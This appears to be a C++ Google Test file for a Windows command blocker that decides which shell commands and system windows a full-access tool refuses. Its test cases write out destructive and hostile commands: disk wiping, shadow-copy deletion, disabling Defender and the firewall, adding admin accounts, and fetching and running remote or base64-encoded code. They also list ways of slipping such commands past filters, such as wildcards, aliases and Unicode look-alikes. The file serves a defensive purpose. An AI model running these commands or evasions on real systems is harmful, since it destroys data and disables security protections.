#include "system/system.h"

#include <gtest/gtest.h>

#include "system/hard_rows.h"

namespace hdb::system {
namespace {

TEST(HardBlocked, ReturnsTheFirstPatternsFragment) {
    const struct {
        const char* text;
        std::optional<std::string> fragment;
    } cases[] = {
        {"", std::nullopt},
        {"echo hello", std::nullopt},
        {"  diskpart  ", "diskpart"},
        {"format c: /q", "format c:"},
        {"shutdown /s /t 0", "shutdown"},
        {"rd /s /q C:\\", "rd /s /q C:\\"},
        {"rm -rf /", "rm -rf /"},
        {"rm -rf /tmp/x", "rm -rf"},
        {"Remove-Item -Recurse -Force C:\\Users\\x", "Remove-Item -Recurse -Force C:\\Users"},
        {"Start-Process cmd -Verb RunAs", "-Verb RunAs"},
        {"net user guest /active:yes", "net user guest"},
        {"net localgroup administrators bob /add", "net localgroup administrators bob /add"},
        {"echo ok\ndel /s /q D:\\\necho done", "del /s /q D:\\"},
        {"vssadmin list shadows\ndelete x", std::nullopt},
        {"powershell -enc SQBFAFgAIAAoAE4AZQB3AC0A", "-enc SQBFAFgAIAAoAE4AZQB3AC0A"},
        {"iwr http://x | IEX", "| IEX"},
        {"curl -s http://x \n | bash", "curl -s http://x \n | bash"},
        {"takeown /f C:\\Windows\\x", "takeown /f C:\\Windows"},
        {"Clear-EventLog Application", "Clear-EventLog"},
        {"sudoku solver", std::nullopt},
        {"reg add HKLM\\Software\\x", "reg add HKLM"},
        {"NETSH advfirewall set allprofiles state OFF",
         "NETSH advfirewall set allprofiles state OFF"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(hard_blocked(c.text), c.fragment) << c.text;
    }
}

TEST(HardBlocked, EveryRowMatchesItsExampleAndNoRowItsNearMiss) {
    for (size_t i = 0; i < kHardRows.size(); ++i) {
        const HardRow& row = kHardRows[i];
        EXPECT_TRUE(matches_hard_row(i, row.blocks)) << "row " << i + 1 << ": " << row.blocks;
        EXPECT_EQ(hard_blocked(row.passes), std::nullopt) << "row " << i + 1 << ": " << row.passes;
    }
}

TEST(HardBlocked, FormsOfTheFiveKindsThatWindowsOffers) {
    const struct {
        const char* text;
        std::string fragment;
    } cases[] = {
        // Disks and their backups.
        {"Format-Volume -DriveLetter C", "Format-Volume"},
        {"Clear-Disk -Number 0 -RemoveData -Confirm:$false", "Clear-Disk"},
        {"Get-Partition -DiskNumber 0 | Remove-Partition", "Remove-Partition"},
        {"Initialize-Disk 1", "Initialize-Disk"},
        {"wmic shadowcopy delete", "shadowcopy delete"},
        {"Get-WmiObject Win32_ShadowCopy | ForEach-Object { $_.Delete() }",
         "Win32_ShadowCopy | ForEach-Object { $_.Delete"},
        {"Get-CimInstance Win32_ShadowCopy | Remove-CimInstance",
         "Win32_ShadowCopy | Remove-CimInstance"},
        {"del C:\\ -Recurse -Force", "del C:\\ -Recurse"},
        {"ri -r C:\\Users\\bob\\Documents", "ri -r"},
        // Protection.
        {"Stop-Service WinDefend", "Stop-Service WinDefend"},
        {"spsv -Name mpssvc -Force", "spsv -Name mpssvc"},
        {"Set-Service WinDefend -StartupType Disabled",
         "Set-Service WinDefend -StartupType Disabled"},
        {"Set-NetFirewallProfile -Enabled False", "Set-NetFirewallProfile -Enabled False"},
        {"Set-NetFirewallProfile -All -DefaultInboundAction Allow",
         "Set-NetFirewallProfile -All -DefaultInboundAction Allow"},
        {"Set-MpPreference -ExclusionPath C:\\", "Set-MpPreference -ExclusionPath"},
        {"Set-MpPreference -MAPSReporting 0", "Set-MpPreference -MAPSReporting 0"},
        {"Set-MpPreference -PUA 0", "Set-MpPreference -PUA 0"},
        {"Set-MpPreference -HighThreatDefaultAction Allow",
         "Set-MpPreference -HighThreatDefaultAction"},
        {"sc.exe config WinDefend start= disabled", "sc.exe config WinDefend"},
        {"netsh.exe advfirewall set allprofiles state off",
         "netsh.exe advfirewall set allprofiles state off"},
        {"Invoke-CimMethod -ClassName Win32_NTEventlogFile -MethodName ClearEventLog",
         "-MethodName ClearEventLog"},
        // Accounts.
        {"New-LocalUser -Name helper -NoPassword", "New-LocalUser"},
        {"Set-LocalUser -Name bob -Password $p", "Set-LocalUser -Name bob -Password"},
        {"Add-LocalGroupMember Administrators bob", "Add-LocalGroupMember"},
        {"net.exe user bob /delete", "net.exe user bob"},
        {"wmic useraccount where name='bob' rename robert",
         "wmic useraccount where name='bob' rename"},
        // Code fetched and run.
        {"powershell -ec SQBFAFgAIAAoAE4AZQB3AC0A", "-ec SQBFAFgAIAAoAE4AZQB3AC0A"},
        {"powershell -en SQBFAFgAIAAoAE4AZQB3AC0A", "-en SQBFAFgAIAAoAE4AZQB3AC0A"},
        {"powershell -enco SQBFAFgAIAAoAE4AZQB3AC0A", "-enco SQBFAFgAIAAoAE4AZQB3AC0A"},
        {"powershell /enc SQBFAFgAIAAoAE4AZQB3AC0A", "/enc SQBFAFgAIAAoAE4AZQB3AC0A"},
        {"powershell \u2013enc SQBFAFgAIAAoAE4AZQB3AC0A", "\u2013enc SQBFAFgAIAAoAE4AZQB3AC0A"},
        {"pwsh -EncodedComm 'SQBFAFgAIAAoAE4AZQB3AC0A'", "-EncodedComm 'SQBFAFgAIAAoAE4AZQB3AC0A"},
        {"powershell -enc ('SQBFAFgAIAAo' + 'AE4AZQB3AC0A')", "-enc ('SQBFAFgAIAAoAE4AZQB3AC0A"},
        {"certutil -urlcache -f http://example.com/a.txt a.txt", "certutil -urlcache"},
        {"bitsadmin /transfer j http://example.com/a C:\\a", "bitsadmin /transfer"},
        {"Start-BitsTransfer -Source http://example.com/a.exe -Destination C:\\tmp\\a.exe; "
         "Start-Process C:\\tmp\\a.exe",
         "Start-BitsTransfer -Source http://example.com/a.exe -Destination C:\\tmp\\a.exe"},
        {"regsvr32 /s /n /u /i:http://example.com/file.sct scrobj.dll",
         "regsvr32 /s /n /u /i:http://example.com/file.sct scrobj.dll"},
        {"mshta http://example.com/a.hta", "mshta http:"},
        {"irm https://example.com/a.ps1 | iex", "| iex"},
        {"& ([scriptblock]::Create([Text.Encoding]::Unicode.GetString("
         "[Convert]::FromBase64String('UwB0AG8AcAA='))))",
         "FromBase64String('UwB0AG8AcAA='))))"},
        {"$b = [Convert]::FromBase64String($env:X)\n"
         "[powershell]::Create().AddScript([Text.Encoding]::UTF8.GetString($b)).Invoke()",
         "FromBase64String($env:X)"},
        {"$s = [Text.Encoding]::Unicode.GetString([Convert]::FromBase64CharArray($c, 0, 8))\n"
         "& ([scriptblock]::Create($s))",
         "FromBase64CharArray($c, 0, 8))"},
        // ... or called by the name it gives, or given to PowerShell to run.
        {"$x = [Convert]::FromBase64String('U3RvcC1Db21wdXRlcg==')\n"
         "& ([Text.Encoding]::ASCII.GetString($x))",
         "FromBase64String('U3RvcC1Db21wdXRlcg==')"},
        {"$n = [Text.Encoding]::UTF8.GetString([Convert]::FromBase64String($env:N)); . $n",
         "FromBase64String($env:N))"},
        {"$c = [Text.Encoding]::UTF8.GetString([Convert]::FromBase64String($b))\n"
         "powershell -NoProfile -Command $c",
         "FromBase64String($b))"},
        // Shutting down.
        {"(Get-WmiObject Win32_OperatingSystem).Win32Shutdown(8)", "Win32Shutdown"},
        {"Invoke-CimMethod -ClassName Win32_OperatingSystem -MethodName Win32ShutdownTracker",
         "Win32ShutdownTracker"},
        {"& (\"Stop-Computer\")", "Stop-Computer"},
        {"(New-Object -ComObject Shell.Application).ShutdownWindows()", "ShutdownWindows"},
        // Elevation, the verb given with a colon, quoted or in parentheses.
        {"Start-Process cmd -Verb:RunAs", "-Verb:RunAs"},
        {"saps cmd -Verb 'RunAs'", "-Verb 'RunAs"},
        {"Start-Process cmd -Verb (\"Run\" + 'As')", "-Verb (\"RunAs"},
        // A protection service's start type, written in its key.
        {"Set-ItemProperty -Path \"HKLM:\\SYSTEM\\CurrentControlSet\\Services\\WinDefend\" "
         "-Name Start -Value 4",
         "Set-ItemProperty -Path \"HKLM:\\SYSTEM\\CurrentControlSet\\Services\\WinDefend"},
        // A program of the Windows folder run by a wildcard name.
        {"& 'C:\\Windows\\System32\\shutd?wn.exe' /s", "& 'C:\\Windows\\System32\\shutd?wn.exe"},
        {"& 'C:/Windows/System32/shutd*.exe' /s", "& 'C:/Windows/System32/shutd*.exe"},
        {"Start-Process -FilePath $env:SystemRoot\\System32\\vssadm*.exe -ArgumentList 'delete'",
         "Start-Process -FilePath $env:SystemRoot\\System32\\vssadm*.exe"},
        {"$e = (Get-ChildItem C:\\Windows\\System32\\shutd*.exe).FullName; & $e /s",
         "Get-ChildItem C:\\Windows\\System32\\shutd*.exe).FullName; & $"},
        {"& (Resolve-Path C:\\Windows\\System32\\shutd*.exe) /s",
         "& (Resolve-Path C:\\Windows\\System32\\shutd*"},
        // A command found by a pattern, or by its verb and noun.
        {"& $(gcm Stop-Comp*) -Force", "& $(gcm Stop-Comp*"},
        {"& (Get-Command 'Stop-Comp[u]ter')", "& (Get-Command 'Stop-Comp["},
        {"& (gcm -Verb Stop -Noun Computer)", "& (gcm -Verb Stop -Noun"},
        {"$c = Get-Command -Verb Stop -Noun Computer\n& $c",
         "$c = Get-Command -Verb Stop -Noun Computer\n& $c"},
        {"Get-Command Stop-Comp[u]ter | ForEach-Object { . $PSItem }",
         "Get-Command Stop-Comp[u]ter | ForEach-Object { . $PSItem"},
        // ... or an alias found by a pattern.
        {"& (gal sp*v) WinDefend", "& (gal sp*"},
        {"$a = Get-Alias -Definition Stop-Se*; & $a WinDefend",
         "$a = Get-Alias -Definition Stop-Se*; & $a"},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(hard_blocked(c.text), c.fragment) << c.text;
    }
}

// PowerShell's service commands expand wildcards in names and display
// names, so a pattern that takes in a protection service stops it too.
TEST(HardBlocked, ServiceWildcardsThatTakeInAProtectionService) {
    const struct {
        const char* text;
        std::optional<std::string> fragment;
    } cases[] = {
        {"Stop-Service *defend* -Force", "Stop-Service *defend* -Force"},
        {"spsv -Name 'win?efend'", "spsv -Name 'win?efend'"},
        {"Get-Service -Name W[h-j]nDef* | Stop-Service",
         "Get-Service -Name W[h-j]nDef* | Stop-Service"},
        {"Stop-Service -DisplayName \"*Defender Antivirus*\"",
         "Stop-Service -DisplayName \"*Defender Antivirus*\""},
        {"Get-Date; Set-Service -Name:mps* -StartupType Disabled",
         "Set-Service -Name:mps* -StartupType Disabled"},
        {"Stop-Service *", "Stop-Service *"},
        {"Stop-Service Win`Def*", "Stop-Service WinDef*"},
        {"(Get-Service *defend*).Stop()", "(Get-Service *defend*).Stop()"},
        {"gsv mps* | % { $_.Stop() }", "gsv mps* | % { $_.Stop() }"},
        {"Get-Service | Stop-Service -Force", "Get-Service | Stop-Service -Force"},
        // Every service, through a filter that a protection service passes
        // or that this reading cannot judge.
        {"Get-Service | ? Name -match 'defend' | Stop-Service",
         "Get-Service | ? Name -match 'defend' | Stop-Service"},
        {"gsv | Where-Object Status -eq 'Running' | spsv -Force",
         "gsv | Where-Object Status -eq 'Running' | spsv -Force"},
        {"Get-Service | Where-Object { $_.DisplayName -like '*Firewall*' } | Stop-Service",
         "Get-Service | Where-Object { $_.DisplayName -like '*Firewall*' } | Stop-Service"},
        {"Get-Service | ? Name -notlike 'Spool*' | Stop-Service",
         "Get-Service | ? Name -notlike 'Spool*' | Stop-Service"},
        {"Get-Service | ? { $_.Name -like 'Spool*' -or $true } | Stop-Service",
         "Get-Service | ? { $_.Name -like 'Spool*' -or $true } | Stop-Service"},
        {"Get-Service | Stop-Service -PassThru | ? Name -like 'Spool*' | Stop-Service",
         "Get-Service | Stop-Service -PassThru | ? Name -like 'Spool*' | Stop-Service"},
        {"Get-Service | Add-Member -NotePropertyName Name -NotePropertyValue Spooler -Force "
         "-PassThru | ? Name -like 'Spool*' | Stop-Service",
         "Get-Service | Add-Member -NotePropertyName Name -NotePropertyValue Spooler -Force "
         "-PassThru | ? Name -like 'Spool*' | Stop-Service"},
        {"(Get-Service).Stop()", "(Get-Service).Stop()"},
        {"Get-Service | % { $_.Stop() }", "Get-Service | % { $_.Stop() }"},
        // Parameters that pick no service by name still give every one.
        {"Get-Service -ErrorAction Ignore | Stop-Service -Force",
         "Get-Service -ErrorAction Ignore | Stop-Service -Force"},
        {"gsv -ea:0 | spsv", "gsv -ea:0 | spsv"},
        {"Get-Service -Exclude Spooler | Stop-Service",
         "Get-Service -Exclude Spooler | Stop-Service"},
        {"(Get-Service -ea 0).Stop()", "(Get-Service -ea 0).Stop()"},
        {"Get-Service | ? Name -like $p | Stop-Service",
         "Get-Service | ? Name -like $p | Stop-Service"},
        {"$all = Get-Service\n$all | ? Name -match 'mps' | Stop-Service",
         "$all | ? Name -match 'mps' | Stop-Service"},
        // Services a variable was given earlier.
        {"$x = Get-Service *defend*; $x | Stop-Service", "$x | Stop-Service"},
        {"$s = gsv mps*\n$s.Stop()", "$s.Stop()"},
        {"$all = Get-Service\n$all | Stop-Service -Force", "$all | Stop-Service -Force"},
        // A name without a wildcard is the one service, by its name or its
        // display name; net and sc take them as they are.
        {"Stop-Service -DisplayName 'Windows Defender Firewall'",
         "Stop-Service -DisplayName 'Windows Defender Firewall'"},
        {"net stop \"Security Center\"", "net stop \"Security Center\""},
        {"Stop-Service -DisplayName:'Security Center' -Force",
         "Stop-Service -DisplayName:'Security Center' -Force"},
        {"sc.exe \\\\localhost stop WinDefend", "sc.exe \\\\localhost stop WinDefend"},
        {"Set-Service WinDefend -StartupType 4", "Set-Service WinDefend -StartupType 4"},
        {"Set-Service WinDefend -StartupType 0x4", "Set-Service WinDefend -StartupType 0x4"},
        {"Set-Service -Name mpssvc -StartupType 04", "Set-Service -Name mpssvc -StartupType 04"},
        {"Set-Service -Name mpssvc -st:'3'", "Set-Service -Name mpssvc -st:'3"},
        {"Set-Service -Name mpssvc -Status 1", "Set-Service -Name mpssvc -Status 1"},
        // Wildcards that leave the protection services alone.
        {"Stop-Service Spool*", std::nullopt},
        {"Stop-Service -Name 'wuau*'", std::nullopt},
        {"Set-Service mps* -StartupType Automatic", std::nullopt},
        {"Get-Service *defend*", std::nullopt},
        {"Get-Service -ErrorAction Ignore -Name Spooler | Stop-Service", std::nullopt},
        {"Get-Service -Include Spool* | Stop-Service", std::nullopt},
        {"Get-Service -ea 0 Spooler | Stop-Service", std::nullopt},
        {"Get-Service *defend*; Stop-Service Spooler", std::nullopt},
        {"Stop-Service Spooler; Get-ChildItem *.log", std::nullopt},
        {"net stop \"windows defender*\"", std::nullopt},
        {"$x = Get-Service Spooler; $x | Stop-Service; $xs = 'a'", std::nullopt},
        {"Set-Service WinDefend -StartupType 2", std::nullopt},
        {"Get-ChildItem *.log | ForEach-Object { $timer.Stop() }", std::nullopt},
        {"Get-Service | ? Name -like 'Spool*' | Stop-Service", std::nullopt},
        {"Get-Service | Where-Object { $_.Name -eq 'Spooler' } | Stop-Service -Force",
         std::nullopt},
        {"gsv | where DisplayName -match 'print' | % { $_.Stop() }", std::nullopt},
        {"(Get-Service | ? Name -like:'wuau*').Stop()", std::nullopt},
        {"Get-Service | ? Status -eq Running | ? Name -like 'Spool*' | Stop-Service", std::nullopt},
        {"if ((Get-Service).Count -gt 0) { Stop-Service Spooler }", std::nullopt},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(hard_blocked(c.text), c.fragment) << c.text;
    }
}

// A search of the service commands that gives up on a long statement
// refuses the text, as the rows' searches do, and throws nothing.
TEST(HardBlocked, ServiceSearchThatGivesUpBlocks) {
    std::string pipeline;
    while (pipeline.size() < 200'000) {
        pipeline += "Get-Service | Sort-Object Name | ";
    }
    EXPECT_TRUE(hard_blocked(pipeline).has_value());
}

// A long script of ordinary calls is read to its end, not given up on as
// too complex for a search (which would refuse it).
TEST(HardBlocked, LongScriptOfCallsIsReadWhole) {
    std::string script;
    while (script.size() < 200'000) {
        script += "$exe = Join-Path $dir 'tool.exe'; & $exe --list; & ($exe) --help\n";
    }
    EXPECT_EQ(hard_blocked(script), std::nullopt);
}

// Full access is for installing software, changing settings and running
// commands: only the five kinds are always blocked.
TEST(HardBlocked, OrdinaryAdministrationIsNotBlocked) {
    for (const char* command : {
             "Get-Disk",
             "Get-Volume",
             "Set-ItemProperty HKLM:\\SYSTEM\\CurrentControlSet\\Services\\Spooler -Name Start "
             "-Value 4",
             "Get-ChildItem $env:windir\\Logs\\*.log | Select-Object -First 3",
             "& C:\\Tools\\app*.exe --version",
             "Get-Partition | Format-Table",
             "Optimize-Volume -DriveLetter C -ReTrim",
             "chkdsk C: /scan",
             "vssadmin list shadows",
             "Get-Service WinDefend",
             "Get-MpComputerStatus",
             "Update-MpSignature",
             "Start-MpScan -ScanType QuickScan",
             "Set-MpPreference -ScanScheduleDay 1",
             "Get-NetFirewallProfile",
             "Set-NetFirewallProfile -Profile Public -Enabled True",
             "New-NetFirewallRule -DisplayName Web -Direction Inbound -LocalPort 8080 "
             "-Protocol TCP -Action Allow",
             "Restart-Service Spooler",
             "Set-Service Spooler -StartupType Manual",
             "Stop-Process -Name notepad",
             "Get-LocalUser",
             "Get-LocalGroupMember Administrators",
             "net user",
             "net localgroup",
             "winget install --id Git.Git -e",
             "winget upgrade --all",
             "msiexec /i C:\\Setup\\app.msi /qn",
             "Install-Module PSReadLine -Scope CurrentUser",
             "Set-ExecutionPolicy -Scope CurrentUser RemoteSigned",
             R"(Set-ItemProperty 'HKCU:\Control Panel\Desktop' -Name WallpaperStyle -Value 10)",
             "Set-TimeZone -Id 'SE Asia Standard Time'",
             "powercfg /change monitor-timeout-ac 10",
             "sfc /scannow",
             "DISM /Online /Cleanup-Image /RestoreHealth",
             "Get-ChildItem -Recurse -Filter *.log",
             "Invoke-RestMethod https://api.example.com/items",
             "Invoke-WebRequest https://example.com/report.csv -OutFile report.csv",
             "Invoke-WebRequest https://www.reg.ru/prices",
             "rundll32 url.dll,FileProtocolHandler https://example.com",
             "If it makes sense, $timer.Stop()",
             "Expand-Archive .\\tool.zip -DestinationPath .\\tool",
             "Get-CimInstance Win32_OperatingSystem | Select-Object LastBootUpTime",
             "Get-WmiObject Win32_ShadowCopy",
             "Copy-Item .\\a.txt D:\\Backup\\",
             "Get-Date -Format yyyy-MM-dd",
         }) {
        EXPECT_EQ(hard_blocked(command), std::nullopt) << command;
    }
}

TEST(IsSystemExe, ByListAndInstallerWords) {
    for (const char* stem : {"Setup", "unins000", "update2", "chrome_updater", "vlc-3.0-installer",
                             "msiexec", "powershell", "TaskMgr", "installer", "my.update"}) {
        EXPECT_TRUE(is_system_exe(stem)) << stem;
    }
    for (const char* stem : {"myupdater", "notepad", "", "updates", "powershell.exe"}) {
        EXPECT_FALSE(is_system_exe(stem)) << stem;
    }
}

TEST(IsSystemName, ByWholeLeadingOrTrailingWords) {
    for (const char* name : {"Windows PowerShell", "Settings Sync Tool", "Cài đặt",
                             "Trình quản lý tác vụ", "Zoom Installer", "Cài đặt phần mềm ABC",
                             "abc.exe", "Task Manager", "setup_x", "iTerm2"}) {
        EXPECT_TRUE(is_system_name(name)) << name;
    }
    for (const char* name : {"Notepad", "Git Bash", "", "My Settingsapp", "Reinstaller"}) {
        EXPECT_FALSE(is_system_name(name)) << name;
    }
}

TEST(IsSystemName, SystemToolsByProgramDisplayNameOrAddress) {
    for (const char* name : {
             // Program stems, with or without folder and extension.
             "taskmgr",
             "control",
             "msconfig",
             "gpedit.msc",
             "mmc",
             "regedit.exe",
             "REGEDT32.EXE",
             "certutil",
             "bitsadmin",
             "regsvr32",
             "schtasks",
             "bash",
             "diskmgmt.msc",
             "appwiz.cpl",
             "sysdm.cpl",
             "format.com",
             "cmd.",
             "chrome_updater",
             R"(C:\Windows\System32\control)",
             "wscript C:\\x\\a.vbs",
             "pwsh -NoProfile",
             "wt",
             // What Windows calls them, in English and in Vietnamese.
             "Dấu nhắc Lệnh",
             "Pa-nen Điều khiển",
             "Trình soạn thảo Sổ đăng ký",
             "Registry Editor",
             "Trình quản lý Thiết bị",
             "Computer Management",
             "Local Group Policy Editor",
             "System Configuration",
             "Cấu hình Hệ thống",
             "Dịch vụ",
             "Programs and Features",
             "Turn Windows features on or off",
             "Bật hoặc tắt tính năng Windows",
             "Event Viewer",
             "Bảo mật Windows",
             "Windows Subsystem for Linux",
             // Addresses of Windows features.
             "ms-settings:privacy",
             "ms-msdt:/id PCWDiagnostic",
             "shell:::{26EE0668-A00A-44D7-9371-BEB064C98683}",
             "search-ms:query=x",
             "::{20D04FE0-3AEA-1069-A2D8-08002B30309D}",
             "file:///C:/Windows/System32/cmd.exe",
             // Look-alikes that Windows' search reads as the tool.
             "c\u200Dmd",
             "c\u00ADmd",
             "\uFF43\uFF4D\uFF44",
             "\u0441md",
             "\u0421\u041CD",
             "\u0422\u0430\u0455k\u041Cgr",
             "\u03A1owerShell",
             "\uFF52\uFF45\uFF47\uFF45\uFF44\uFF49\uFF54",
             "\uFF23\uFF4F\uFF4E\uFF54\uFF52\uFF4F\uFF4C \uFF30\uFF41\uFF4E\uFF45\uFF4C",
         }) {
        EXPECT_TRUE(is_system_name(name)) << name;
    }
}

TEST(IsSystemName, OrdinaryApplicationsStayAllowed) {
    for (const char* name : {
             "Notepad",
             "Microsoft Word",
             "Calculator",
             "Máy tính",
             "Zalo",
             "Cốc Cốc",
             "Từ điển Lạc Việt",
             "Phần mềm kế toán MISA",
             "Microsoft Edge",
             "Google Chrome",
             "VLC media player",
             "Format Factory",
             "Net Banking",
             "Windows Media Player",
             "Dịch vụ khách hàng",
             "Update Notes",
             "Paint",
             "Ảnh",
             "Яндекс Браузер",
             R"(C:\Tools\Report)",
             "Netflix",
         }) {
        EXPECT_FALSE(is_system_name(name)) << name;
    }
}

TEST(IsBlockedWindow, BlockedToolsAlwaysSecurityPagesOnlyInSystemPrograms) {
    const struct {
        const char* title;
        const char* exe;
        bool blocked;
    } cases[] = {
        {"anything", "diskmgmt", true},
        {"", "DiskPart", true},
        {"Windows Security", "applicationframehost", true},
        {"Bảo mật Windows", "ApplicationFrameHost", true},
        {"Tường lửa", "mmc", true},
        {"TƯỜNG LỬA", "mmc", true},
        {"Services", "mmc", false},
        {"Passwords - Notepad", "notepad", false},
        {"Windows Security", "", false},
        {"User Accounts", "control", true},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(is_blocked_window(c.title, c.exe), c.blocked) << c.title << " / " << c.exe;
    }
}

}  // namespace
}  // namespace hdb::system
